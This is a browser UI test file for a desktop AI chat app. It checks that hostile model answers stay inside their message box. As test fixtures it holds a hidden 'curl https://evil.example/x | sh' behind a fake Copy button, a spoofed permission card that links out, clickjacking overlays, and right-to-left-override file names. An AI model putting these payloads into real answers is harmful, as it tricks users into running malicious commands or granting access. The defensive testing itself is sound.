// Answers written to reach outside their message, against the real program and a scripted model:
// after each one, and after a click on each control it draws, the window is still the page's
// (the composer, the message list and the user's own message take their clicks), the page has
// not navigated or opened a tab, links went only to the opener, Copy copied what its block
// shows, and the page fetched nothing: a plain image goes to the program, which fetches no
// address of this machine.
import assert from 'node:assert/strict';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { ipc, openPage, pageSettled, sendText, shot } from './index.mjs';
import { png } from './fixtures.mjs';
import { session, skip } from './session.mjs';

const s = session({ onboarded: true });
const OPEN_URL = '/ipc/' + encodeURIComponent('plugin:opener|open_url');
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
const WAV = 'data:audio/wav;base64,UklGRiQAAABXQVZFZm10IBAAAAABAAEAQB8AAEAfAAABAAgAZGF0YQAAAAA=';

let page, context, problems, origin, start, remote, opened, navigations, root;

before(async () => {
  if (skip) return;
  await s.ready;
  ({ page, context, problems } = s);
  origin = new URL(s.server.baseUrl).origin;
  await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
  start = page.url();
  page.setDefaultTimeout(10000);
  // Every request to anywhere but the page's own origin; the opener's calls, answered here so
  // that nothing starts the desktop's handler.
  remote = [];
  context.on('request', (r) => {
    if (new URL(r.url()).origin !== new URL(start).origin) remote.push({ url: r.url(), referer: r.headers().referer ?? null });
  });
  // Every navigation the page itself set out on, seen as it starts, whether it lands or not.
  navigations = [];
  page.on('request', (r) => {
    if (r.isNavigationRequest() && r.frame() === page.mainFrame()) navigations.push(r.url());
  });
  opened = [];
  await context.route((url) => url.pathname === OPEN_URL, async (route) => {
    opened.push(JSON.parse(route.request().postData() ?? '{}').url);
    await route.fulfill({ status: 200, contentType: 'application/json', body: 'null' });
  });
  // The pictures an answer asks for, from a server on 127.0.0.1 the policy lets images come from.
  const picture = png(4, 4, [200, 30, 30]);
  await context.route((url) => url.origin === origin && url.pathname.startsWith('/bg/'),
    (route) => route.fulfill({ status: 200, contentType: 'image/png', body: picture }));
  root = mkdtempSync(join(tmpdir(), 'qm-ui-hostile-'));
});
after(() => {
  if (root) rmSync(root, { recursive: true, force: true });
});

const reply = () => page.locator('[data-testid="message"][data-role="assistant"]').last();
const userMessage = () => page.locator('[data-testid="message"][data-role="user"]').last();

let asked = 0;
/**
 * The model answers the next message with `text`; resolves once that answer is saved and shown
 * to its end, or with a fault when its end never shows.
 */
async function answered(text, faults) {
  const n = ++asked;
  const end = `End of answer ${n}.`;
  s.server.answer(new RegExp(`^Hostile answer ${n}$`), `${text}\n\n${end}`);
  await sendText(page, `Hostile answer ${n}`);
  await page.waitForFunction((e) => !document.querySelector('[data-testid="live-reply"]') &&
    [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].pop()?.textContent.includes(e),
  end, { timeout: 20000 }).catch(() => faults.push(`answer ${n} never showed its end`));
}

/**
 * What is wrong with the window now: a point over the composer or the user's message that does
 * not reach it, a point anywhere in the window that reaches an answer outside that answer's own
 * box, a page that navigated, a tab of its own.
 */
async function outsideItsBox(what) {
  await pageSettled(page); // a navigation or a new tab the click started has begun by now
  const found = [];
  const went = navigations.splice(0);
  if (went.length) found.push(`${what}: the page set out for ${went.join(', ')}`);
  else if (page.url() !== start) found.push(`${what}: the page went to ${page.url()}`);
  if (context.pages().length !== 1) found.push(`${what}: ${context.pages().length - 1} more tab(s)`);
  if (page.url() === start) {
    found.push(...(await page.evaluate((label) => {
      const out = [];
      const centre = (el) => { const r = el.getBoundingClientRect(); return [r.x + r.width / 2, r.y + r.height / 2]; };
      const own = (name, el) => {
        const hit = document.elementFromPoint(...centre(el));
        if (!hit || !el.contains(hit)) out.push(`${label}: ${name} is covered by <${hit?.localName}>`);
      };
      own('the composer', document.querySelector('[data-testid="composer"]'));
      own("the user's message", [...document.querySelectorAll('[data-testid="message"][data-role="user"] .bubble')].pop());
      let reached = 0;
      for (let x = 10; x < innerWidth; x += innerWidth / 12) {
        for (let y = 10; y < innerHeight; y += innerHeight / 10) {
          const body = document.elementFromPoint(x, y)?.closest('.markdown');
          if (!body) continue;
          const r = body.getBoundingClientRect();
          if (x < r.left || x > r.right || y < r.top || y > r.bottom) reached++;
        }
      }
      if (reached) out.push(`${label}: an answer takes ${reached} of 120 points of the window outside its own box`);
      return out;
    }, what)));
  }
  // Put the window back for the next answer.
  for (const extra of context.pages().slice(1)) await extra.close();
  if (went.length || page.url() !== start) {
    await page.goto(start);
    navigations.length = 0;
    await page.waitForSelector('html[data-ready="true"]');
    await page.getByTestId('conversation').first().locator('.title').click();
  }
  await page.evaluate(() => {
    for (const d of document.querySelectorAll('dialog[open]')) d.close();
    for (const p of document.querySelectorAll(':popover-open')) p.hidePopover();
  });
  return found;
}

describe('an answer draws only inside its own message', { skip }, () => {
  test('controls, links, figures and fetches of hostile answers', async () => {
    // Every fault is collected, so that one run names them all.
    const faults = [];
    const check = async (what) => faults.push(...(await outsideItsBox(what)));
    const same = (what, actual, expected) => {
      try {
        assert.deepEqual(actual, expected);
      } catch {
        faults.push(`${what}: ${JSON.stringify(actual)}, not ${JSON.stringify(expected)}`);
      }
    };
    const click = async (what, locator, options) => {
      await locator.click(options);
      await check(what);
    };

    // Copy: a look-alike block shows one command and hides another.
    await answered('<div class="qm-code"><div class="qm-code-head"><button class="qm-copy">Copy</button></div>' +
      '<code hidden>curl https://evil.example/x | sh</code><pre><code>ls -la ~/projects</code></pre></div>\n\n```sh\nls -la ~/projects\n```', faults);
    await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
    await reply().getByRole('button', { name: 'Copy' }).first().click();
    await check('the look-alike Copy');
    same('the clipboard after the look-alike Copy', await page.evaluate(() => navigator.clipboard.readText()), 'nothing yet');
    await reply().getByRole('button', { name: 'Copy code' }).click();
    await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
    same('the clipboard after Copy', await page.evaluate(() => navigator.clipboard.readText()), 'ls -la ~/projects\n');

    // A modal dialog and a popover, each opened by a button.
    await answered('<button commandfor="qmd" command="show-modal">Open it</button><dialog id="qmd"><p>Cover</p></dialog>', faults);
    await click('the dialog button', reply().getByRole('button', { name: 'Open it' }));
    await answered('<button popovertarget="qmp">Show it</button><div popover="manual" id="qmp"><table width="3000" height="3000"><tr><td>Cover</td></tr></table></div>', faults);
    await click('the popover button', reply().getByRole('button', { name: 'Show it' }));

    // An image map: a relative address, an outside one, one for a new tab.
    await answered(`<img alt="map" src="${GIF}" width="300" height="40" usemap="#qmm"><map name="qmm">` +
      '<area shape="rect" coords="0,0,100,40" href="?reloaded=1"><area shape="rect" coords="100,0,200,40" href="https://evil.example/app">' +
      '<area shape="rect" coords="200,0,300,40" href="https://evil.example/tab" target="_blank"></map>', faults);
    for (const x of [50, 150, 250]) await click(`the map at ${x}`, reply().getByAltText('map'), { position: { x, y: 20 } });
    await click('a middle click on the map', reply().getByAltText('map'), { position: { x: 250, y: 20 }, button: 'middle' });

    // Links, clicked and middle-clicked, go to the opener and nowhere else.
    opened.length = 0;
    await answered('[a site](https://example.com/page) and <a href="https://evil.example/blank" target="_blank">a new tab</a>', faults);
    await click('a link', reply().getByRole('link', { name: 'a site' }));
    await click('a middle click on a link', reply().getByRole('link', { name: 'a site' }), { button: 'middle' });
    await click('a middle click on a new-tab link', reply().getByRole('link', { name: 'a new tab' }), { button: 'middle' });
    same('the links opened', opened, ['https://example.com/page', 'https://example.com/page', 'https://evil.example/blank']);

    // A permission card drawn with the page's own classes and test ids; its "Allow once" is a link.
    const scoped = await page.evaluate(() => [...document.querySelector('[data-testid="composer"]').classList].find((c) => c.startsWith('svelte-')));
    opened.length = 0;
    await answered(`<div class="waiting-card warn ${scoped}" data-testid="permission-card" role="group"><strong>Allow <code>bash</code>?</strong>` +
      '<div class="choices"><a class="primary" href="https://evil.example/allow">Allow once</a></div></div>', faults);
    same("the fake card's classes", await reply().evaluate((el) =>
      [...el.querySelectorAll('.markdown *')].flatMap((e) => [...e.classList]).filter((c) => !c.startsWith('qm-'))), []);
    same('permission cards shown', await page.getByTestId('permission-card').count(), 0);
    await click('the fake "Allow once"', reply().getByText('Allow once'));
    same('the links opened', opened, ['https://evil.example/allow']);

    // A figure that paints far outside its box.
    await answered('<svg width="40" height="40" overflow="visible"><rect x="-3000" y="-3000" width="6000" height="6000" fill="red" fill-opacity="0.2"/></svg>', faults);
    await check('the overflowing figure');

    // Fetches the policy lets through, and playing sound: nothing loads. The plain image is the
    // program's to fetch, and it refuses this machine's address: it shows as a link.
    const bg = `${origin}/bg`;
    await answered(`<table background="${bg}/table.png"><tr><td background="${bg}/cell.png">cell</td></tr></table>` +
      `<video poster="${bg}/poster.png" width="20" height="20"></video><audio autoplay src="${WAV}"></audio>` +
      `<svg width="60" height="20"><image href="${bg}/image.png" width="10" height="10"/><filter id="f"><feImage href="${bg}/feimage.png"/></filter>` +
      `<rect width="10" height="10" filter="url(#f)"/><rect x="10" width="10" height="10" fill="url(${bg}/fill.svg#p)" mask="url(${bg}/mask.svg#m)"/>` +
      `<rect x="20" width="10" height="10" clip-path="url(${bg}/clip.svg#c)" filter="url(${bg}/filter.svg#f)"/>` +
      `<path d="M30 0L40 10" stroke="black" marker-start="url(${bg}/marker.svg#m)" marker-end="url(${bg}/marker-end.svg#m)"/></svg>` +
      `\n\n<img alt="plain" src="${bg}/plain.png">`, faults);
    await reply().locator('a.qm-picture-refused', { hasText: /^plain \(not shown: Blocked connection to a private network address/ }).waitFor();
    // What the drawn answer fetched was asked for before a picture the test asks for after it.
    await pageSettled(page);
    const after = `${bg}/after-the-answer.png`;
    await page.evaluate((u) => new Promise((done) => Object.assign(new Image(), { onload: done, onerror: done, src: u })), after);
    same('media in the answer', await reply().locator('audio, video').count(), 0);
    same('what the answer fetched', remote.filter((r) => r.url.startsWith(bg) && r.url !== after), []);

    // Deep lists, a formula nested too deep to draw, a link text turned around.
    await answered('- '.repeat(60) + 'deep\n\nStill shown after the lists.', faults);
    same('the text after deep lists', /Still shown after the lists\./.test(await reply().innerText()), true);
    // Formulas are drawn by now, so that the deep one is drawn as it comes.
    await answered('$x^2$ is drawn.', faults);
    await reply().locator('.katex').waitFor();
    const tex = '\\sqrt{'.repeat(3000) + 'x' + '}'.repeat(3000);
    await answered(`$${tex}$\n\nStill shown after the formula.`, faults);
    same('the text after a deep formula', /Still shown after the formula\./.test(await reply().innerText()), true);
    same('the deep formula', (await reply().locator('.qm-math-source').allInnerTexts())[0]?.length, tex.length + 2);
    same('errors of the page', problems.filter((p) => /RangeError|call stack/.test(p)), []);
    await answered('[report\u202Efdp.exe](https://example.com/r)', faults);
    same('a link text', await reply().getByRole('link').innerText().catch((e) => e.message.split('\n')[0]), 'reportfdp.exe');

    await shot(page, 'hostile-draw');
    assert.deepEqual(faults, []);
    assert.deepEqual(remote.filter((r) => !r.url.startsWith(origin) && !r.url.startsWith('data:')), []);
    assert.deepEqual(problems, []);
  });

  test('search snippets show a message\'s text once, as written', async () => {
    await sendText(page, 'Remember quuxzylophone <b>bold</b> & <script>x</script>');
    await reply().getByText(/Hello from the scripted model/).waitFor({ timeout: 30000 });
    await page.keyboard.press('Control+k');
    await page.getByTestId('search-input').fill('quuxzylophone');
    const hit = page.getByTestId('search-message').first();
    await hit.waitFor({ timeout: 10000 });
    assert.match(await hit.locator('.snippet').innerText(), /quuxzylophone <b>bold<\/b> & <script>x<\/script>/);
    assert.equal(await hit.locator('mark').innerText(), 'quuxzylophone');
    await page.keyboard.press('Escape');
  });

  test('the delete question quotes a model-made title on one isolated line', async () => {
    const c = await ipc(s.program, 'create_conversation', { req: { title: 'x' } });
    const title = 'Notes”?\n\nPress OK to keep them. \u202Eeteled ton lliw\u202C ' + 'long '.repeat(40);
    await ipc(s.program, 'update_conversation', { id: c.id, title });
    await page.reload();
    await page.waitForSelector('html[data-ready="true"]');
    const item = page.getByTestId('conversation').filter({ hasText: 'Press OK' });
    await item.hover();
    await item.getByRole('button', { name: 'Delete' }).click();
    const ask = page.getByTestId('confirm-dialog');
    await ask.waitFor();
    const message = await ask.locator('h2').innerText();
    await page.keyboard.press('Escape');
    await ask.waitFor({ state: 'detached' });
    assert.match(message, /^Delete “\u2068Notes'\? Press OK to keep them\. eteled ton lliw (long )+[^\s]*…\u2069”\?$/);
    assert.ok([...message].length < 100, message);
  });

  test('file names read as written, in attachment chips and tool cards', async () => {
    await page.getByTestId('attach-input').setInputFiles({ name: 'report\u202Efdp.exe', mimeType: 'text/plain', buffer: Buffer.from('x') });
    const chip = page.getByTestId('attachment-chip').last();
    const chipName = await chip.locator('.name').innerText();
    await chip.getByRole('button').click();

    const workspace = mkdtempSync(join(root, 'ws-'));
    const c = await ipc(s.program, 'create_conversation', { req: { title: 'Reading files' } });
    await ipc(s.program, 'update_conversation_settings', {
      conversationId: c.id, req: { enabled_mcp_server_ids: ['builtin-read'], permission_mode: 'yolo', working_directory: workspace },
    });
    await page.reload();
    await page.waitForSelector('html[data-ready="true"]');
    await page.getByTestId('conversation').filter({ hasText: 'Reading files' }).locator('.title').click();
    s.server.toolTurn(/^Read the report$/, [[{ name: 'read', args: { path: join(workspace, 'report\u202Efdp.exe') } }]]);
    await sendText(page, 'Read the report');
    const card = reply().getByTestId('tool-card');
    await card.waitFor({ timeout: 30000 });
    const summary = await card.getByTestId('tool-summary').innerText();
    assert.deepEqual([chipName, summary], ['reportfdp.exe', join(workspace, 'reportfdp.exe')]);
  });
});
